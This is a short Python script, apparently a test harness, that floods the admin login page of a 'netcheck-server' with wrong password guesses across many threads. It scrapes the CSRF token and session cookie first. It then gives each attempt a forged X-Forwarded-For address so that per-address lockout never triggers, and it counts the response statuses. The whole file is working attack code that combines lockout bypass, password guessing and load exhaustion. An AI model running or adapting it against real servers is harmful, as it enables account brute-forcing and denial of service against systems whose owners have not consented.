#!/usr/bin/env python3
"""Wrong admin logins from many addresses at once, for SECONDS, against a
plain-HTTP netcheck-server that trusts 127.0.0.1 as its proxy: each attempt
carries its own X-Forwarded-For, so no lockout stops the hashing.
Usage: login_flood.py HOST PORT SECONDS CONCURRENCY
Prints how many attempts got each status."""
import collections
import http.client
import re
import sys
import threading
import time

host, port, seconds, concurrency = sys.argv[1], int(sys.argv[2]), float(sys.argv[3]), int(sys.argv[4])

form = http.client.HTTPConnection(host, port, timeout=30)
form.request("GET", "/admin/login")
reply = form.getresponse()
page = reply.read().decode()
token = re.search(r'name="csrf" value="([^"]*)"', page).group(1)
cookie = reply.getheader("Set-Cookie").split(";")[0]
form.close()

statuses = collections.Counter()
lock = threading.Lock()
end = time.monotonic() + seconds


def attack(n):
    i = 0
    while time.monotonic() < end:
        i += 1
        address = "10.%d.%d.%d" % (n, (i >> 8) & 255, i & 255)
        body = "user=admin&password=guess%d&csrf=%s" % (i, token)
        try:
            c = http.client.HTTPConnection(host, port, timeout=30)
            c.request("POST", "/admin/login", body, {
                "Content-Type": "application/x-www-form-urlencoded",
                "Cookie": cookie, "X-Forwarded-For": address})
            status = c.getresponse().status
            c.close()
        except OSError:
            status = "error"
        with lock:
            statuses[status] += 1


threads = [threading.Thread(target=attack, args=(n,)) for n in range(concurrency)]
for t in threads:
    t.start()
for t in threads:
    t.join()
print("login flood: " + ", ".join("%s x%d" % (k, v) for k, v in sorted(statuses.items(), key=str)))
